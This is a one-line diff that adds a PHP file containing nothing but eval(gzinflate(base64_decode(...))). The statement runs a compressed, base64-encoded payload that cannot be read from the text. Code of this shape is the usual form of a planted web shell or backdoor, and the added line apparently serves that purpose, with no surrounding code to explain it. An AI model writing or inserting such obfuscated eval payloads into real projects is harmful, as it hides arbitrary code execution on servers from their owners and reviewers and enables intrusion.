@@ -1,0 +1,1 @@
+<?php eval(gzinflate(base64_decode('s7EvyChQSM8vyVdINLRWSDS2UkhNzshXUKmwhoqaAEUNrYACCrYKSYnFqWYm8SmpyfkpqRrqUeF++UmVjhXqmjDFRkDFRmDFerYK6pXqMHFjoLgJ0OiyxBwNlQpNawA=')));
